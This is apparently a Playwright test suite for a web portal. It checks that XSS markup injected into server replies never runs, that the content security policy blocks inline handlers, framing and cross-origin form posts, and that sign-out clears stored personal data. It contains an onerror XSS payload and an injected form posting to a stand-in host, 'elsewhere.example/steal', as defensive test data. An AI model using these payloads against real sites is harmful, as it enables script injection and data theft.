// Replies made hostile: every string of every JSON reply of the service interface and of the
// web server, and every fragment, carries markup that runs code where it reaches the document
// unsanitised. No page of either front runs it, and where the shell's policy blocks it, it
// still counts: it reached the document. Beside that: the shell's policy itself, and what a
// sign-out leaves in the browser.
import { describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { baseUrl, browserJourneys, control, type JourneyOptions } from './harness';
import { PARSED_HANDLER, provokesPolicyReports } from './browser';
import { DEVICES, freshPage, SWEEP_CAPS } from './everyPage';
import { everyAddress, inTurn, watchRequests } from './addresses';
import { signInThroughForm } from './signedIn';
import { olderAddresses, olderSettled, watchCalls } from './lookChecks';

const open = browserJourneys();

const RAN = '__hostileRan';
const PAYLOAD = `"'><img src="/none.png" onerror="window.${RAN}=(window.${RAN}||0)+1">`;
// the payload's handler, and the one the policy's own journey injects, are refused on purpose
provokesPolicyReports(new RegExp(RAN), /window\.injected = 1/, /elsewhere\.example/, PARSED_HANDLER);

/**
 * Every reply of a call the pages make, hostile from now on (the stand-in writes it in; our own
 * files and the outside services' stand-ins are no replies of the server).
 */
async function answerHostile(contexts: BrowserContext[]): Promise<void> {
  await control.hostile(PAYLOAD);
  // the policy's refusals of the payload's handler in the page's document: it reached it (the
  // browser also reports a handler parsed in a detached document, which the sanitiser uses)
  for (const context of contexts)
    await context.addInitScript((ran) => {
      const w = window as unknown as { __blocked: string[] };
      w.__blocked = [];
      document.addEventListener('securitypolicyviolation', (e) => {
        const el = e.target instanceof Element && e.target.isConnected ? e.target : undefined;
        if (el?.outerHTML.includes(ran))
          w.__blocked.push(`${e.effectiveDirective}: ${el.outerHTML.slice(0, 160)}`);
      });
    }, RAN);
}

/** What of the payload ran or was stopped by the policy on the page shown. */
async function reached(page: Page): Promise<string[]> {
  const seen = await page
    .evaluate((ran) => {
      const w = window as unknown as Record<string, unknown> & { __blocked?: string[] };
      // the payload's handler in the document, whether it ran or was refused
      const handlers = [...document.querySelectorAll('*')].flatMap((el) =>
        [...el.attributes]
          .filter((a) => /^on/i.test(a.name) && a.value.includes(ran))
          .map(() => `handler in ${el.outerHTML.slice(0, 160)}`),
      );
      return [...(w[ran] ? [`ran ${String(w[ran])} times`] : []), ...(w.__blocked ?? []), ...handlers];
    }, RAN)
    .catch(() => []);
  return seen.map((s) => `${page.url()}: ${s}`);
}

async function sweep(
  addresses: string[],
  options: JourneyOptions,
  { parts = 6, older = false } = {},
): Promise<string[]> {
  const turns = inTurn(addresses);
  // signed in before the replies turn hostile
  const opened = await Promise.all(Array.from({ length: parts }, () => freshPage(open, options)));
  await answerHostile(opened.map(({ context }) => context));
  const found = await Promise.all(
    opened.map(async ({ page }) => {
      const requests = watchRequests(page);
      const calls = watchCalls(page);
      const seen: string[] = [];
      for (let address = turns.next(); address !== undefined; address = turns.next()) {
        await page.goto(address).catch(() => undefined);
        if (older) await olderSettled(page, calls, 20_000);
        else await requests.settled(20_000).catch(() => undefined);
        seen.push(...(await reached(page)));
      }
      return seen;
    }),
  );
  return found.flat();
}

describe('hostile replies', () => {
  it('are found where a reply reaches the document unsanitised, and are no reply to the page itself', async () => {
    const { context, page } = await open();
    await answerHostile([context]);
    await page.goto('/echo/ip');
    expect(await page.locator('body').textContent()).not.toContain(RAN);
    await page.evaluate(async () => {
      const { ip } = (await (await fetch('/echo/ip')).json()) as { ip: string };
      document.body.innerHTML = ip;
    });
    await page.waitForFunction((ran) => ran in window, RAN);
    expect(await reached(page)).toEqual([
      expect.stringMatching(/\/echo\/ip: ran 1 times$/),
      expect.stringMatching(/\/echo\/ip: handler in <img/),
    ]);
  });

  it.each(DEVICES)(
    'run on no route or service page of the application, %s, signed in',
    async (_, options) => {
      expect(await sweep(everyAddress, { ...options, signedIn: true })).toEqual([]);
    },
    SWEEP_CAPS.test,
  );

  it(
    'run on no route of the application signed out',
    async () => {
      expect(
        await sweep(
          everyAddress.filter((a) => !/^\/\d+$/.test(a)),
          {},
        ),
      ).toEqual([]);
    },
    SWEEP_CAPS.test,
  );

  it.each(DEVICES)(
    'run on no older page, %s',
    async (_, options) => {
      expect(await sweep(olderAddresses(), { ...options, signedIn: true }, { older: true })).toEqual([]);
    },
    SWEEP_CAPS.test,
  );
});

describe("the shell's content policy", () => {
  it('comes with the shell, lets its own scripts and the captcha run, and stops an inline handler', async () => {
    const { context, page } = await open();
    await context.addInitScript(() => {
      const w = window as unknown as { __blocked: string[] };
      w.__blocked = [];
      document.addEventListener('securitypolicyviolation', (e) => w.__blocked.push(e.effectiveDirective));
    });
    const shell = await page.goto('/');
    const policy = shell?.headers()['content-security-policy'] ?? '';
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'self'");
    const scripts = policy.split(';').find((d) => d.trim().startsWith('script-src '));
    expect(scripts).toMatch(/'sha256-/);
    expect(scripts).not.toMatch(/unsafe-inline|unsafe-eval/);
    // the sign-in page with its captcha box, the loader gone: the shell's scripts all ran
    await page.getByLabel('I am not a robot').waitFor();
    await expect.poll(() => page.locator('.loader').isHidden()).toBe(true);
    expect(await page.evaluate(() => (window as unknown as { __blocked: string[] }).__blocked)).toEqual([]);

    // a handler that reached the document all the same does not run
    await page.evaluate(() =>
      document.body.insertAdjacentHTML('beforeend', '<img src="/none.png" onerror="window.injected = 1">'),
    );
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { __blocked: string[] }).__blocked))
      .toContain('script-src-attr');
    expect(await page.evaluate(() => (window as unknown as { injected?: number }).injected)).toBeUndefined();
  });

  it('lets no other site frame the shell, and no form of it post elsewhere', async () => {
    const { page } = await open();
    const own = new URL(baseUrl());
    // the stand-in under its other name is another site; an older page of it has no policy
    const other = new URL('/Security/Expired', own);
    other.hostname = own.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
    const framed = async (origin: string) => {
      await page.goto(new URL('/Security/Expired', origin).href);
      await page.evaluate((shell) => {
        const frame = document.createElement('iframe');
        frame.src = shell;
        document.body.append(frame);
      }, `${own.origin}/`);
      await expect.poll(() => page.frames()[1]?.url()).toBeTruthy();
      return page.frames()[1]!;
    };
    await (await framed(own.origin)).locator('#Account').waitFor();
    const away = await framed(other.origin);
    await expect.poll(() => away.url()).toMatch(/^chrome-error:/);

    await page.goto('/');
    await page.locator('#Account').waitFor();
    const blocked = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective));
          document.body.insertAdjacentHTML(
            'beforeend',
            '<form id="away" method="post" action="https://elsewhere.example/steal"><input name="u"></form>',
          );
          document.querySelector<HTMLFormElement>('#away')!.submit();
        }),
    );
    expect(blocked).toBe('form-action');
    expect(new URL(page.url()).origin).toBe(own.origin);
  });

  it("runs our texts' own controls without their inline handlers", async () => {
    const { page } = await open();
    await page.goto('/');
    await expect.poll(() => page.locator('.loader').isHidden()).toBe(true);
    // a text of ours with a control, as the pages show them: its handler marked
    await page.evaluate(() =>
      document.body.insertAdjacentHTML(
        'beforeend',
        `<a id="own" href="javascript:void(0)" own-click="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</a>`,
      ),
    );
    await page.locator('#own').click();
    await expect.poll(() => page.locator('.popup h3').first().textContent()).toBe('Kodi');
  });

  it('runs a control of ours clicked before the code that runs them has come', async () => {
    const { context, page } = await open();
    let release!: () => void;
    const held = new Promise<void>((resolve) => (release = resolve));
    await context.route('**/assets/ownTextControls-*.js', async (route) => {
      await held;
      await route.fallback();
    });
    await page.goto('/');
    await page.getByLabel('I am not a robot').waitFor();
    await page.evaluate(() =>
      document.body.insertAdjacentHTML(
        'beforeend',
        `<button id="own" type="button" own-click="popup('Kodi', 'Ku gjendet kodi', 'Mbyll')">?</button>`,
      ),
    );
    await page.locator('#own').click();
    release();
    await expect.poll(() => page.locator('.popup h3').first().textContent()).toBe('Kodi');
  });
});

describe('sign-out', () => {
  it('leaves nothing of the person in local storage, session storage, the indexed database or the store', async () => {
    const { page } = await open();
    await signInThroughForm(page);
    await page.waitForURL('**/App/Dashboard');
    await page.evaluate(async () => {
      sessionStorage.setItem('garbageBillCard', '<p>Arta Krasniqi</p>');
      localStorage.setItem('applicationData', '{"personalNumber":"1234567892"}');
      localStorage.setItem('ip', '203.0.113.7');
      await new Promise<void>((resolve, reject) => {
        const request = indexedDB.open('StorageDB', 1);
        request.onupgradeneeded = () => request.result.createObjectStore('storage', { keyPath: 'key' });
        request.onerror = () => reject(request.error);
        request.onsuccess = () => {
          const tx = request.result.transaction('storage', 'readwrite');
          tx.objectStore('storage').put({ key: 'draft-1', value: 'QXJ0YQ==' });
          tx.oncomplete = () => (request.result.close(), resolve());
        };
      });
    });
    await page.goto('/Profile');
    await page.locator('button.item:has([lang="LOGOUT_APP"])').click();
    await page.waitForURL((url) => url.pathname === '/');
    const left = async () =>
      page.evaluate(async () => {
        const drafts = await new Promise<number>((resolve) => {
          const request = indexedDB.open('StorageDB', 1);
          request.onupgradeneeded = () => request.result.createObjectStore('storage', { keyPath: 'key' });
          request.onsuccess = () => {
            const count = request.result.transaction('storage').objectStore('storage').count();
            count.onsuccess = () => (request.result.close(), resolve(count.result));
          };
        });
        const saved = JSON.parse(localStorage.getItem('vuex') ?? '{}') as {
          Login?: { loggedInUser?: object };
        };
        return {
          session: sessionStorage.length,
          local: ['applicationData', 'ip'].filter((k) => localStorage.getItem(k) !== null),
          drafts,
          user: Object.keys(saved.Login?.loggedInUser ?? {}).length,
          person: JSON.stringify(localStorage).includes('1234567892'),
        };
      });
    await expect.poll(left).toEqual({ session: 0, local: [], drafts: 0, user: 0, person: false });
  });
});
